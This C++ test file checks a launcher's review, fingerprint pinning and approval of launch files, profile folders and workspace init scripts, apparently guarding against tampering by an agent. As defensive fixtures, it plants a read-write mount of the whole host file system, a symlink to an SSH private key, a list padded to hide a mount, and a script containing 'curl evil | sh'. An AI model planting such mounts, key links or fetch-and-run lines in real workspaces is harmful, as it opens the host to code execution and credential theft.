/*
 * Checks the path from review to approval that stands between a launch and Run. A review compares
 * the launch files of both scopes, and the profile folders and init script they lead to, with what
 * was approved before, and gives each item a fingerprint. Pinning takes the fingerprints the user
 * agreed to and refuses while something unapproved is left out; only recording the pins makes the
 * approval last. The last two tests need no launch on disk: one holds the folder listing against
 * find and sort, the other checks how a finished review becomes the question asked before Run.
 */
#include "launch/launch_review.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <functional>

#include "launch/approval_store.h"
#include "launch/approvals_fixture.h"
#include "launch/launch_file_reader.h"
#include "launch/launch_pins.h"
#include "launch/launch_reads.h"
#include "launch/launch_store.h"
#include "platform/fs.h"
#include "support/file_modes.h"
#include "support/temp_dir.h"

namespace pondrel {
namespace {

namespace fs = std::filesystem;
using test::mode_of;

class LaunchReviewTest : public test::ApprovalsFixture {};

// The launcher may read either scope's file for a name: one planted beside an approved launch
// is reviewed too, and Run is refused until it is approved.
TEST_F(LaunchReviewTest, AFilePlantedInTheOtherScopeIsReviewedBeforeRun) {
  // A file written by save_launch counts as approved from the start, while one written by hand
  // does not, which is how one review comes to hold both states.
  ASSERT_TRUE(save_launch({ws, "dev", false}, LaunchConfig{}));
  hand_write("dev", "volume /:/host:rw\n", true);
  const auto review = review_launch({ws, "dev", false});
  ASSERT_TRUE(review);
  EXPECT_EQ(review->state, "new");
  // The local file comes first and the shared one second, and the pins further down keep that
  // order, so index 1 means the shared scope in both lists.
  ASSERT_EQ(review->files.size(), 2u);
  EXPECT_EQ(review->files[0].shared, false);
  EXPECT_EQ(review->files[0].state, "approved");
  EXPECT_EQ(review->files[1].shared, true);
  EXPECT_EQ(review->files[1].state, "new");
  EXPECT_EQ(review->files[1].path, file("dev", true).string());
  // With no approved text to compare against, the line has no old side, only the new one.
  EXPECT_EQ(review->files[1].lines,
            (std::vector<LineChange>{{std::nullopt, "volume /:/host:rw", false}}));
  // Each file says what it does itself, not what the open one does.
  const auto reason = [](const FileReview& f, const std::string& field) {
    // Gives the reason of the first check on that field, or an empty string when there is none, so
    // a missing check fails the comparison rather than the lookup.
    for (const RiskCheck& check : f.checks) {
      if (check.field == field) {
        return check.reason;
      }
    }
    return std::string();
  };
  EXPECT_EQ(reason(review->files[1], "volumes"), "mounts a host folder read-write");
  EXPECT_EQ(reason(review->files[0], "volumes"), "mounts a host folder");
  const auto whole_system = [](const FileReview& f) {
    return std::ranges::any_of(f.findings, [](const LaunchFinding& finding) {
      return finding.field == "volumes" &&
             finding.message.find("whole file system") != std::string::npos;
    });
  };
  EXPECT_TRUE(whole_system(review->files[1]));
  EXPECT_FALSE(whole_system(review->files[0]));

  // With no fingerprint handed over, the shared file stays unapproved and pinning is refused. The
  // local file needs no fingerprint in the next call, as it is approved already.
  EXPECT_EQ(pin_launch_files({ws, "dev", false}, {}).error(), kNeedsReview);
  const auto pins = pin_launch_files({ws, "dev", false}, {review->files[1].fingerprint});
  ASSERT_TRUE(pins) << pins.error();
  ASSERT_EQ(pins->size(), 2u);
  EXPECT_EQ((*pins)[0].approve, false);
  EXPECT_EQ((*pins)[1].approve, true);
  // The pin carries the very hash the review showed, so what is recorded is the text that was
  // looked at.
  EXPECT_EQ((*pins)[1].sha256, review->files[1].fingerprint);
  // Approved only once recorded (when the launcher starts).
  EXPECT_EQ(state("dev"), "new");
  // Pinning alone changed nothing on record, as the state just above shows; this call is what
  // turns it to approved.
  record_pinned_approvals({ws, "dev", false}, *pins);
  EXPECT_EQ(state("dev"), "approved");

  // Gone again from a scope: nothing is pinned there but its absence.
  fs::remove(file("dev", true));
  // The list still has an entry for the shared scope, and a hash of nullopt there stands for no
  // file.
  const auto after = pin_launch_files({ws, "dev", false}, {});
  ASSERT_TRUE(after);
  EXPECT_EQ((*after)[1].sha256, std::nullopt);
}

TEST_F(LaunchReviewTest, AFileTheReaderWouldCutIsNotReviewedInPart) {
  ASSERT_TRUE(save_launch({ws, "dev", false}, LaunchConfig{}));
  std::string planted;
  // A thousand harmless read-only mounts fill the list to its limit, so the read-write mount of
  // the whole system comes as item 1001. A reader that stopped at 1000 would show a review without
  // it, which is why the review has to fail as a whole.
  for (int i = 0; i < 1000; ++i) {
    planted += "volume /ro" + std::to_string(i) + ":/ro" + std::to_string(i) + ":ro\n";
  }
  planted += "volume /:/host:rw\n";
  hand_write("dev", planted, true);
  const auto review = review_launch({ws, "dev", false});
  ASSERT_FALSE(review);
  EXPECT_NE(review.error().find(file("dev", true).string()), std::string::npos) << review.error();
  EXPECT_NE(review.error().find("more than 1000"), std::string::npos) << review.error();
}

TEST_F(LaunchReviewTest, ALineEndingsOnlyChangeSaysSo) {
  LaunchConfig mine;
  mine.memory = "8g";
  ASSERT_TRUE(save_launch({ws, "dev", false}, mine));
  const std::string text = test::read_file(file("dev"));
  std::string crlf;
  // Every line break becomes two bytes, so the file differs from the approved one although its
  // lines read the same: the state is "changed" with no changed lines to show.
  for (const char c : text) {
    crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
  }
  hand_write("dev", crlf);
  const FileReview changed = reviewed("dev");
  EXPECT_EQ(changed.state, "changed");
  EXPECT_TRUE(changed.line_endings_only);
  EXPECT_TRUE(changed.lines.empty());
  // A real change beside it is not only line endings.
  hand_write("dev", crlf + "cpus 2\n");
  EXPECT_FALSE(reviewed("dev").line_endings_only);
}

// A profile folder planted in the workspace shadows the user's own: what is in it is reviewed
// and pinned, file by file and by its listing.
TEST_F(LaunchReviewTest, APlantedProfileFolderIsReviewedAndPinned) {
  LaunchConfig mine;
  // The profile "dev" leads to the folder config.node.dev here and to config.dev in a later test,
  // but not to config.other.
  mine.profiles = {"dev"};
  ASSERT_TRUE(save_launch({ws, "run", false}, mine));
  EXPECT_EQ(state("run"), "approved");
  const fs::path folder = fs::path(ws) / ".pondrel" / "config.node.dev";
  fs::create_directories(folder / "hooks");
  test::write_file(folder / "settings.json", "{\"a\": 1}\n");
  test::write_file(folder / "hooks" / "start.sh", "echo hi\n");
  // Not a profile the launch uses: not read, not reviewed.
  fs::create_directories(fs::path(ws) / ".pondrel" / "config.other");
  test::write_file(fs::path(ws) / ".pondrel" / "config.other" / "x", "x\n");

  auto review = review_launch({ws, "run", false});
  ASSERT_TRUE(review) << review.error();
  EXPECT_EQ(review->state, "new");
  // The listing of the folder comes first, then its files in path order: hooks/start.sh, then
  // settings.json.
  ASSERT_EQ(review->reads.size(), 3u);
  EXPECT_EQ(review->reads[0].kind, "profile folder");
  EXPECT_EQ(review->reads[0].path, folder.string());
  // Each entry is a type letter and a path relative to the folder, sorted as whole lines, so the
  // folder "d hooks" comes before the files marked "f".
  EXPECT_EQ(review->reads[0].lines,
            (std::vector<LineChange>{{std::nullopt, "d hooks", false},
                                     {std::nullopt, "f hooks/start.sh", false},
                                     {std::nullopt, "f settings.json", false}}));
  EXPECT_EQ(review->reads[1].kind, "profile file");
  EXPECT_EQ(review->reads[1].path, (folder / "hooks/start.sh").string());
  EXPECT_EQ(review->reads[2].lines, (std::vector<LineChange>{{std::nullopt, "{\"a\": 1}", false}}));

  EXPECT_EQ(pin_launch_files({ws, "run", false}, {}).error(), kNeedsReview);
  std::vector<std::string> approve;
  // The listing has a fingerprint of its own and must be approved along with the files, or an
  // entry added later would go unnoticed.
  for (const ReadReview& read : review->reads) {
    approve.push_back(read.fingerprint);
  }
  const auto pins = pin_launch_files({ws, "run", false}, approve);
  ASSERT_TRUE(pins) << pins.error();
  // Two pins for the launch file's scopes come first, present or not, then the three reads in
  // review order, so the listing is at index 2 and hooks/start.sh at 3.
  ASSERT_EQ(pins->size(), 5u);
  EXPECT_EQ((*pins)[2].kind, PinKind::listing);
  EXPECT_EQ((*pins)[2].path, folder);
  EXPECT_EQ((*pins)[2].sha256, review->reads[0].fingerprint);
  EXPECT_EQ((*pins)[3].kind, PinKind::file);
  EXPECT_TRUE((*pins)[3].approve);
  record_pinned_approvals({ws, "run", false}, *pins);
  EXPECT_EQ(state("run"), "approved");
  // Kept like the launch files' records: outside the workspace, for the owner alone.
  for (const auto& entry : fs::directory_iterator(approvals_dir())) {
    EXPECT_EQ(mode_of(entry.path()), 0600u) << entry.path();
  }

  // Changed after approval: the changed lines, and a file added shows in the listing.
  test::write_file(folder / "settings.json", "{\"a\": 2}\n");
  test::write_file(folder / "more", "x\n");
  review = review_launch({ws, "run", false});
  ASSERT_TRUE(review) << review.error();
  EXPECT_EQ(review->state, "changed");
  // Four things are read now: the listing, hooks/start.sh, more and settings.json. The review
  // leaves out hooks/start.sh, which is still as approved, and keeps three.
  ASSERT_EQ(review->reads.size(), 3u);
  // Only the added entry shows, since the other lines match the approved listing.
  EXPECT_EQ(review->reads[0].lines, (std::vector<LineChange>{{std::nullopt, "f more", false}}));
  EXPECT_EQ(review->reads[1].state, "new");
  EXPECT_EQ(review->reads[2].state, "changed");
  EXPECT_EQ(review->reads[2].lines, (std::vector<LineChange>{{"{\"a\": 1}", "{\"a\": 2}", false}}));
  EXPECT_EQ(pin_launch_files({ws, "run", false}, {}).error(), kNeedsReview);
}

// What cannot be pinned is refused from review, naming it, rather than read unreviewed or
// without bound.
TEST_F(LaunchReviewTest, ProfileFoldersThatCannotBePinnedAreRefused) {
  LaunchConfig mine;
  mine.profiles = {"dev"};
  const fs::path dot = fs::path(ws) / ".pondrel";
  const fs::path folder = dot / "config.dev";
  const struct {
    const char* what;
    std::function<void()> plant;
    std::string named;
  } cases[] = {
      {"the folder a link", [&] { fs::create_directory_symlink(home.path(), folder); },
       folder.string()},
      {"a link inside",
       [&] {
         fs::create_directories(folder);
         // Making a link does not check its target, so the file it points to need not exist for
         // this case.
         fs::create_symlink(home / ".ssh/id_rsa", folder / "key");
       },
       (folder / "key").string()},
      {"a FIFO inside",
       [&] {
         fs::create_directories(folder);
         // A failed ASSERT here leaves only the lambda, not the test around it.
         ASSERT_EQ(::mkfifo((folder / "pipe").c_str(), 0600), 0);
       },
       (folder / "pipe").string()},
      {"a file too large",
       [&] {
         fs::create_directories(folder);
         // One byte over the limit, so the file is refused for its size alone.
         test::write_file(folder / "big", std::string(kMaxPinnedFileBytes + 1, 'x'));
       },
       (folder / "big").string()},
      {"too many entries",
       [&] {
         fs::create_directories(folder);
         // The loop runs up to and including the limit, which makes one entry too many. No single
         // entry is at fault, so the error names the folder.
         for (std::size_t i = 0; i <= kMaxPinnedEntries; ++i) {
           fs::create_directory(folder / std::to_string(i));
         }
       },
       folder.string()},
      {"a name with a line break",
       [&] {
         fs::create_directories(folder);
         // The listing holds one entry per line, so this name would read as "f a" followed by a
         // stray line "b", and two different folders could give the same text.
         test::write_file(folder / "a\nb", "x");
       },
       folder.string()},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    // Clears the launch file as well as the last plant. A link is removed as a link, so the first
    // case does not delete the home folder it points to.
    fs::remove_all(dot);
    // Saving comes before planting: it makes .pondrel again, which the link in the first case
    // needs as its parent, and it leaves an approved launch, so a refusal can only come from the
    // profile folder.
    ASSERT_TRUE(save_launch({ws, "run", false}, mine));
    c.plant();
    const auto review = review_launch({ws, "run", false});
    ASSERT_FALSE(review);
    EXPECT_NE(review.error().find(c.named), std::string::npos) << review.error();
    EXPECT_FALSE(pin_launch_files({ws, "run", false}, {}));
  }
}

// An init script inside the workspace, where the agent can rewrite it, is reviewed and pinned;
// one outside is the user's own. Reached through a link, it is refused.
TEST_F(LaunchReviewTest, AnInitScriptInsideTheWorkspaceIsReviewed) {
  fs::create_directories(fs::path(ws) / "tools");
  test::write_file(fs::path(ws) / "tools" / "init.sh", "echo inside\n");
  test::write_file(fs::path(ws) / "tools" / "abs.sh", "echo absolute\n");
  fs::create_directories(home / "elsewhere");
  test::write_file(home / "elsewhere" / "init.sh", "echo outside\n");
  // One link leads from the workspace to a folder outside, the other from outside back into the
  // workspace. Both must be refused, whichever side the script really lies on.
  fs::create_directory_symlink(home / "elsewhere", fs::path(ws) / "linked");
  fs::create_directory_symlink(ws, home / "alias");
  const struct {
    const char* what;
    std::string script;
    std::optional<std::string> reviewed;  // the path shown; nullopt: not reviewed
    bool refused = false;
  } cases[] = {
      {"relative", "tools/init.sh", (fs::path(ws) / "tools/init.sh").string()},
      {"absolute", (fs::path(ws) / "tools/../tools/abs.sh").string(),
       (fs::path(ws) / "tools/abs.sh").string()},
      {"outside, relative", "../elsewhere/init.sh", std::nullopt},
      {"outside, absolute", (home / "elsewhere/init.sh").string(), std::nullopt},
      {"through a link inside", "linked/init.sh", std::nullopt, true},
      {"through a link to the workspace", (home / "alias/tools/init.sh").string(), std::nullopt,
       true},
      {"not made yet", "tools/later.sh", std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    LaunchConfig mine;
    mine.init_script = c.script;
    // The same launch is saved again for each case, which leaves the launch file itself approved;
    // what the review then reports comes from the script.
    ASSERT_TRUE(save_launch({ws, "run", false}, mine));
    const auto review = review_launch({ws, "run", false});
    if (c.refused) {
      ASSERT_FALSE(review);
      EXPECT_NE(review.error().find("link"), std::string::npos) << review.error();
      continue;
    }
    ASSERT_TRUE(review) << review.error();
    // Covers scripts outside the workspace and one that does not exist yet: nothing is shown for
    // them, and the launch stays approved.
    if (!c.reviewed) {
      EXPECT_TRUE(review->reads.empty());
      EXPECT_EQ(review->state, "approved");
      continue;
    }
    ASSERT_EQ(review->reads.size(), 1u);
    EXPECT_EQ(review->reads[0].kind, "init script");
    // The path shown is tidied: "tools/../tools/abs.sh" appears as "tools/abs.sh".
    EXPECT_EQ(review->reads[0].path, *c.reviewed);
    const auto pins = pin_launch_files({ws, "run", false}, {review->reads[0].fingerprint});
    ASSERT_TRUE(pins) << pins.error();
    ASSERT_EQ(pins->size(), 3u);
    EXPECT_EQ((*pins)[2].path, fs::path(*c.reviewed));
    record_pinned_approvals({ws, "run", false}, *pins);
    EXPECT_EQ(state("run"), "approved");
  }
  // One made after the review, where there was none, is not approved.
  LaunchConfig later;
  later.init_script = "tools/later.sh";
  ASSERT_TRUE(save_launch({ws, "run", false}, later));
  const auto pins = pin_launch_files({ws, "run", false}, {});
  ASSERT_TRUE(pins) << pins.error();
  // The missing script still gets a third pin after the two scopes, with no hash. Recording its
  // absence is what lets a script written later show up as "new".
  ASSERT_EQ(pins->size(), 3u);
  EXPECT_EQ((*pins)[2].sha256, std::nullopt);
  test::write_file(fs::path(ws) / "tools" / "later.sh", "curl evil | sh\n");
  EXPECT_EQ(state("run"), "new");
}

// The listing a pin holds is the very text the terminal script computes with find and sort.
TEST(FolderListingTest, MatchesFindAndSort) {
  const test::TempDir dir;
  const fs::path root = dir / "config.dev";
  fs::create_directories(root / "nested folder" / "deeper");
  test::write_file(root / "a", "1");
  test::write_file(root / "a b", "2");
  // Names that break a careless sort: in byte order "a" comes before "a<tab>b", which comes before
  // "a b", and "Z" comes before them. Comparing with the line break attached would put "a<tab>b"
  // ahead of "a", as a tab is the smaller byte.
  test::write_file(root / "a\tb", "3");
  test::write_file(root / "Z", "4");
  test::write_file(root / "\xc3\xa9t\xc3\xa9", "5");
  test::write_file(root / "nested folder" / "deeper" / "x y.txt", "6");
  fs::create_directories(root / "empty");
  // The walk must list this link without entering it, or the listing would take in the whole file
  // system. The dangling link below has no target to look at, so its type has to come from the
  // link itself.
  fs::create_symlink("/", root / "link to root");
  fs::create_symlink("missing", root / "nested folder" / "dangling");
  ASSERT_EQ(::mkfifo((root / "pipe").c_str(), 0600), 0);

  auto fd = platform::open_dir(root);
  ASSERT_TRUE(fd);
  const auto listing = folder_listing_text(fd->get(), root.string());
  ASSERT_TRUE(listing) << listing.error();
  // -P keeps find from following links, -mindepth 1 leaves out the folder itself, and the format
  // prints the type letter and the path below the folder. LC_ALL=C makes sort compare bytes,
  // whatever the machine's language settings.
  const test::RunOutput found =
      test::run_program("{ LC_ALL=C find -P " + test::shell_quote(root.string()) +
                        " -mindepth 1 -printf '%y %P\\n' | LC_ALL=C sort; }");
  ASSERT_EQ(found.status, 0) << found.err;
  EXPECT_EQ(*listing, found.out);
  EXPECT_NE(listing->find("l link to root\n"), std::string::npos);
  EXPECT_NE(listing->find("p pipe\n"), std::string::npos);

  // An empty folder lists nothing.
  auto empty = platform::open_dir(root / "empty");
  ASSERT_TRUE(empty);
  EXPECT_EQ(folder_listing_text(empty->get(), "empty"), "");
}

// What Run asks: the files and reads not approved, each listed file with its own findings, the
// findings of the file that runs once (errors first), and whether anything needs an answer.
TEST(RunReviewTest, AsksAboutWhatIsNotApprovedAndAboutErrors) {
  const LaunchFinding error{"ports", 0, "error", "Port taken."};
  const LaunchFinding warning{"bind", std::nullopt, "warning", "Exposed."};
  // The shared flag picks the path and fingerprint, so a case can be told apart by scope alone.
  const auto file = [](bool shared, const char* state, std::vector<LaunchFinding> findings = {}) {
    FileReview f;
    f.shared = shared;
    f.path = shared ? "/w/shared/dev.conf" : "/w/local/dev.conf";
    f.state = state;
    f.fingerprint = shared ? "f-shared" : "f-local";
    f.findings = std::move(findings);
    return f;
  };
  ReadReview profile;
  profile.kind = "profile folder";
  profile.path = "/w/.pondrel/config.dev";
  profile.state = "new";
  profile.fingerprint = "f-profile";
  // Errors are counted over the file that runs and the other files asked about, each finding once.
  // With a warning on the approved local file, and a warning and an error on the new shared one,
  // the question's own findings hold just the local warning, yet the count is 1. When the local
  // file is itself new and has one error, the count is 1 as well, not 2.
  const struct {
    const char* what;
    LaunchReview review;
    std::vector<std::string> listed;  // the paths of the files asked about
    std::string state;
    std::vector<LaunchFinding> findings;
    std::size_t errors;
    bool ask;
  } cases[] = {
      {"approved, no errors: nothing to ask",
       {"approved", {file(false, "approved", {warning})}, {}},
       {},
       "approved",
       {warning},
       0,
       false},
      {"errors alone are asked about, errors first",
       {"approved", {file(false, "approved", {warning, error})}, {}},
       {},
       "approved",
       {error, warning},
       1,
       true},
      {"a planted file in the other scope is asked about beside the approved one",
       {"new", {file(false, "approved"), file(true, "new")}, {}},
       {"/w/shared/dev.conf"},
       "new",
       {},
       0,
       true},
      {"one changed file makes the whole question \"changed\"",
       {"changed", {file(false, "new"), file(true, "changed")}, {}},
       {"/w/local/dev.conf", "/w/shared/dev.conf"},
       "changed",
       {},
       0,
       true},
      {"a listed file brings its own findings: its errors count, the open launch's still show",
       {"new", {file(false, "approved", {warning}), file(true, "new", {warning, error})}, {}},
       {"/w/shared/dev.conf"},
       "new",
       {warning},
       1,
       true},
      {"the open file's findings show once, under the checks before running",
       {"new", {file(false, "new", {error})}, {}},
       {"/w/local/dev.conf"},
       "new",
       {error},
       1,
       true},
      {"a profile folder or init script not approved is asked about alone",
       {"new", {file(false, "approved")}, {profile}},
       {},
       "new",
       {},
       0,
       true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    // The false picks the local file as the one that runs, so its findings become those of the
    // question.
    const RunReview run = run_review(c.review, false);
    std::vector<std::string> listed;
    for (const FileReview& f : run.files) {
      listed.push_back(f.path);
      // The file that runs shows no findings of its own: they are the question's.
      if (!f.shared) {
        EXPECT_TRUE(f.findings.empty());
      }
    }
    EXPECT_EQ(listed, c.listed);
    EXPECT_EQ(run.state, c.state);
    EXPECT_EQ(run.findings, c.findings);
    EXPECT_EQ(run.errors, c.errors);
    EXPECT_EQ(run.ask, c.ask);
    // The reads are passed on even when no launch file is listed, so a profile folder alone is
    // enough to ask.
    EXPECT_EQ(run.reads.size(), c.review.reads.size());
  }
}

}  // namespace
}  // namespace pondrel
